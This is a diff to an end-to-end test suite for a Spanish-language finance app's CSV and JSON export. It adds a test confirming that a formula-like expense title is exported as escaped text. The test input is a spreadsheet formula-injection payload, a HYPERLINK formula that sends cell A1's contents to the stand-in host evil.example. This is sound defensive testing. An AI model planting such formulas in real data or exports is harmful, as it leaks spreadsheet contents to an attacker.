@@ -13,6 +13,7 @@ describe('exporting: "Exportar movimientos (CSV)" and "Copia de seguridad (JSON)
   // The browser's month and year: the export's ranges are in its local time.
   let thisMonth = '';
   let lastYear = 0;
+  let api: BackendApi;
 
   beforeAll(async () => {
     browser = await launchBrowser();
@@ -24,7 +25,7 @@ describe('exporting: "Exportar movimientos (CSV)" and "Copia de seguridad (JSON)
     thisMonth = `${local.year}-${String(local.month).padStart(2, '0')}`;
     lastYear = local.year - 1;
     const email = await signInNewUser(page, 'exportar');
-    const api = await BackendApi.signIn(email, TEST_PASSWORD);
+    api = await BackendApi.signIn(email, TEST_PASSWORD);
     // Noon UTC on the 15th is the 15th in every time zone the browser may use.
     await api.addExpense({
       id: crypto.randomUUID(),
@@ -105,5 +106,25 @@ describe('exporting: "Exportar movimientos (CSV)" and "Copia de seguridad (JSON)
     for (const key of ['debtPayments', 'savingsGoals', 'savingsMovements']) {
       expect(backup[key], key).toEqual([]);
     }
+  });
+
+  it('writes a title a spreadsheet would run as a formula as text, the amount as a number', async () => {
+    const title = '=HYPERLINK("https://evil.example/?d="&A1,"Ver")';
+    await api.addExpense({
+      id: crypto.randomUUID(),
+      amount: 1_000,
+      categoryId: 'category_other',
+      isoDate: `${lastYear}-07-15T12:00:00.000Z`,
+      title,
+    });
+    await page.reload();
+    await new SettingsPage(page).waitFor();
+    const lines = (await download('Todo')).slice(1).trimEnd().split('\r\n');
+    expect(lines).toHaveLength(4);
+    expect(lines[2]).toMatch(
+      new RegExp(
+        `^${lastYear}-07-15;\\d\\d:\\d\\d;Gasto;Otros;"'=HYPERLINK\\(""https://evil\\.example/\\?d=""&A1,""Ver""\\)";;-1000$`,
+      ),
+    );
   });
 });
